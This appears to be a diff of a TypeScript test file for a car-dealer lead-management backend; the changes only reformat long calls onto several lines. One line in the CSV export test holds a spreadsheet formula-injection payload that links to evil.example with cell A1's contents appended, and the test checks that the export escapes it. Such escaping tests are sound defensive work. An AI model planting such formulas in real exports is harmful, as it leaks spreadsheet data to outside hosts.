@@ -35,7 +35,19 @@ const holds = (l: Lead, q: string) => [l.name, l.phone, l.wechat, l.series ?? ''
 async function addLead(fields: Partial<{ name: string; phone: string; wechat: string; source: number; clue_time: number }>): Promise<number> {
   const row = await s.app.ctx.db
     .insertInto('clue')
-    .values({ dealer_id: dealerId, customer_id: 1, name: '', phone: '', wechat: '', source: 1, province: '', city: '', clue_time: s.clock.t - DAY, created_at: s.clock.t - DAY, ...fields })
+    .values({
+      dealer_id: dealerId,
+      customer_id: 1,
+      name: '',
+      phone: '',
+      wechat: '',
+      source: 1,
+      province: '',
+      city: '',
+      clue_time: s.clock.t - DAY,
+      created_at: s.clock.t - DAY,
+      ...fields,
+    })
     .returning('id')
     .executeTakeFirstOrThrow();
   return row.id;
@@ -155,7 +167,10 @@ describe.each([
         const got = await search(q);
         const want = mine.filter((l) => holds(l, q));
         expect(got.map((c) => c.id).sort(), q).toEqual(want.map((l) => l.id).sort());
-        expect(got.some((c) => c.id === sample.id), q).toBe(true);
+        expect(
+          got.some((c) => c.id === sample.id),
+          q,
+        ).toBe(true);
         const times = got.map((c) => c.clue_time);
         expect(times).toEqual([...times].sort((a, b) => b - a));
       }
@@ -262,7 +277,11 @@ describe.each([
       const ids = [];
       for (const [name] of cases) ids.push(await addLead({ name, source: 8, clue_time: s.clock.t - 60 }));
       const { rows } = await exportCsv(exportQuery({ source: '8', time: '1' }));
-      for (const [name, cell] of cases) expect(rows.map((r) => r[0]), JSON.stringify(name)).toContain(cell);
+      for (const [name, cell] of cases)
+        expect(
+          rows.map((r) => r[0]),
+          JSON.stringify(name),
+        ).toContain(cell);
       const raw = (await get(exportQuery({ source: '8', time: '1' }))).json().data as string;
       expect(raw).toContain(`"'=HYPERLINK(""http://evil.example/?x=""&A1,""点我"")"`);
       expect(raw).not.toMatch(/(^|[\n,])=HYPERLINK/);
@@ -286,7 +305,11 @@ describe.each([
     it('neither finds nor exports another store’s leads', async () => {
       const other = await addStore(s, 5);
       const theirToken = await loginAs(s.app, other.main);
-      const { dealer_id: theirDealer } = await s.app.ctx.db.selectFrom('dealer_user').select('dealer_id').where('id', '=', other.main.dealerUserId).executeTakeFirstOrThrow();
+      const { dealer_id: theirDealer } = await s.app.ctx.db
+        .selectFrom('dealer_user')
+        .select('dealer_id')
+        .where('id', '=', other.main.dealerUserId)
+        .executeTakeFirstOrThrow();
       const theirs = await leadsOf(theirDealer);
       const mine = await leadsOf(dealerId);
       expect(theirs.length).toBeGreaterThan(0);
